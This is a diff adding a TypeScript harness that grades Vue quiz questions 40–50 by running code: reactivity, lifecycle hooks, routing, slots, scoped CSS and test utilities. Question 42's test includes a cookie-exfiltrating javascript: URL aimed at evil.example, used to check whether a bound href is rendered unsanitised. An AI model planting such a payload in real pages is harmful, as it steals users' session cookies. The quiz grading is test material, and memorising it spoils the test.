+        '@vue/runtime-dom/dist/runtime-dom.esm-bundler.js'
+      )) as typeof vue;
+      const { component, css } = await sfc(questionCode(40), { vue: { ...vue, useCssVars } });
+      const { el, vm, app } = mountApp(component);
+      const root = el.firstElementChild as HTMLElement;
+      const property = Array.from({ length: root.style.length }, (_, i) => root.style.item(i)).find((name) =>
+        name.startsWith('--'),
+      );
+      const first = property ? root.style.getPropertyValue(property) : '';
+      (vm.theme as { color: string }).color = 'navy';
+      await nextTick();
+      const later = property ? root.style.getPropertyValue(property) : '';
+      app.unmount();
+      const viaVariable =
+        property !== undefined &&
+        css.includes(`var(${property.replace(/\./g, '\\.')})`) &&
+        first === 'tomato';
+      return truths(css.includes('tomato'), viaVariable, later === 'navy', !viaVariable);
+    },
+
+    // Question 41: onActivated and onDeactivated of a descendant of the cached component.
+    41: async () => {
+      const log: string[] = [];
+      const Widget = defineComponent({
+        setup() {
+          onActivated(() => log.push('activated'));
+          onDeactivated(() => log.push('deactivated'));
+          return () => h('span', 'widget');
+        },
+      });
+      const PageWithWidget = defineComponent({ setup: () => () => h('div', [h(Widget)]) });
+      const Other = { template: '<p>other</p>' };
+      const showPage = ref(true);
+      mountApp({
+        setup: () => ({ showPage, Page: PageWithWidget, Other }),
+        template: questionCode(41),
+      });
+      showPage.value = false;
+      await nextTick();
+      showPage.value = true;
+      await nextTick();
+      const seen = log.join(', ');
+      return truths(
+        seen === '',
+        seen === 'deactivated, activated',
+        seen === 'activated, deactivated, activated',
+        seen === 'activated, deactivated',
+      );
+    },
+
+    // Question 42: a bound href is rendered as given, javascript: URLs included.
+    42: async () => {
+      const website = "javascript:fetch('//evil.example/?c='+document.cookie)";
+      const { warnings, result } = await captureConsole(() =>
+        mountApp({ setup: () => ({ profile: { website } }), template: questionCode(42) }),
+      );
+      const href = result.el.querySelector('a')!.getAttribute('href');
+      return truths(
+        href === website,
+        href !== website && href !== null && href.includes('%'),
+        warnings.length > 0 && href === null,
+        href === null || !href.startsWith('javascript:'),
+      );
+    },
+
+    // Question 43: a getter that uses another store depends on that store's state.
+    43: async () => {
+      setActivePinia(createPinia());
+      let threw = false;
+      const { logs } = await captureConsole(() => runModule(questionCode(43)).catch(() => (threw = true)));
+      const seen = `\`${logs[0]}\`, then \`${logs[1]}\``;
+      const [a, b, , d] = pool[42].answers.map((x) => x.content.split(', because')[0]);
+      return truths(seen === a, seen === b, threw, seen === d);
+    },
+
+    // Question 44: where hasInjectionContext() lets inject() read an app-level provide.
+    44: async () => {
+      const useLocale = (await runModule(questionCode(44), {}, 'return useLocale')) as () => string;
+      const seen: Record<string, string> = {};
+      await captureConsole(async () => {
+        const { el } = mountApp(
+          defineComponent({
+            setup() {
+              seen.setup = useLocale();
+              setTimeout(() => (seen.timer = useLocale()), 0);
+              return () => h('button', { onClick: () => (seen.click = useLocale()) }, 'go');
+            },
+          }),
+          (app) => {
+            app.provide('locale', 'fr');
+            app.use({ install: () => (seen.install = useLocale()) });
+          },
+        );
+        el.querySelector('button')!.click();
+        await new Promise((resolve) => setTimeout(resolve, 5));
+      });
+      return truths(seen.click === 'fr', seen.install === 'fr', seen.timer === 'fr', seen.setup === 'fr');
+    },
+
+    // Question 45: :deep() moves the scope attribute in front of itself.
+    45: () => {
+      const { code } = compileStyle({
+        source: questionCode(45),
+        filename: 'Check.vue',
+        id: 'data-v-f3f3eg9',
+        scoped: true,
+      });
+      const selector = selectorsOf(code)[0];
+      const [a, b, c, d] = answerCodes(45).map((x) => x.split('`')[0]);
+      return truths(selector === a, selector === b, selector === c, selector === d);
+    },
+
+    // Question 47: addRoute() does not navigate; navigating again shows the new route.
+    47: async () => {
+      const NotFound = { template: '<p>not found</p>' };
+      const Reports = { template: '<p>reports</p>' };
+      const router = createRouter({
+        history: createMemoryHistory(),
+        routes: [{ path: '/:pathMatch(.*)*', component: NotFound }],
+      });
+      await router.push('/reports');
+      const { el } = mountApp({ components: { RouterView }, template: '<RouterView />' }, (app) =>
+        app.use(router),
+      );
+      await nextTick();
+      let threw = false;
+      try {
+        router.addRoute({ path: '/reports', component: Reports });
+      } catch {
+        threw = true;
+      }
+      await nextTick();
+      const right = el.textContent;
+      await router.replace(router.currentRoute.value.fullPath);
+      await nextTick();
+      const after = el.textContent;
+      return truths(right === 'not found', right === 'reports', after === 'reports', threw);
+    },
+
+    // Question 48: a wrapper that forwards every slot, with its props, to the component it wraps.
+    48: async () => {
+      const BaseTable = { template: '<slot name="head" title="Q3" /><slot />' };
+      const code = questionCode(48);
+      const { component: SortableTable } = await sfc(
+        `<script setup>\nimport BaseTable from './BaseTable.vue'\n</script>\n${section(code, 'SortableTable.vue')}`,
+        { './BaseTable.vue': BaseTable },
+      );
+      let text = '';
+      let threw = false;
+      try {
+        text = mountApp({
+          components: { SortableTable },
+          template: section(code, 'a page'),
+        }).el.textContent!.trim();
+      } catch {
+        threw = true;
+      }
+      const [a, b, c] = answerCodes(48).map((x) => x.split('`')[0]);
+      return truths(text === a, text === b, text === c, threw || text === '');
+    },
+
+    // Question 49: the order of unmount hooks of a parent and its child on app.unmount().
+    49: async () => {
+      const log: string[] = [];
+      const logged = (name: string) => {
+        onBeforeUnmount(() => log.push(`${name} before`));
+        onUnmounted(() => log.push(`${name} unmounted`));
+      };
+      const Child = defineComponent({ setup: () => (logged('Child'), () => h('span')) });
+      const Parent = defineComponent({ setup: () => (logged('Parent'), () => h('div', [h(Child)])) });
+      mountApp(Parent).app.unmount();
+      const seen = log.join(', ');
+      const orders = answerCodes(49).map((a) => a.replace(/`/g, ''));
+      return truths(seen === orders[0], seen === orders[1], seen === orders[2], seen === '');
+    },
+
+    // Question 50: wrapper.vm reaches a <script setup> binding that is not exposed, unwrapped.
+    50: async () => {
+      const { component: Counter } = await sfc(
+        "<script setup>\nimport { ref } from 'vue'\nconst count = ref(0)\n</script>\n<template><p>{{ count }}</p></template>",
+      );
+      let value: unknown;
+      let threw = false;
+      try {
+        const wrapper = mount(Counter);
+        value = (wrapper.vm as unknown as { count: unknown }).count;
+        wrapper.unmount();
+      } catch {
+        threw = true;
+      }
+      return truths(value === undefined, isRef(value), threw, value === 0);
+    },
+  },
+
+  notRun: {
+    5: 'A choice of approach that the performance guide makes (virtualize large lists); nothing to run.',
+    10: 'A choice of approach that the TransitionGroup guide shows (staggering with JavaScript hooks); the timing of animations is not observable without layout.',
+    39: 'Scrolling is not observable in a window without layout; the supported return values are those of the Scroll Behavior guide.',
+    46: 'Which markup the accessibility guide advises is a fact of the guide, not of running code.',
+  },
+});
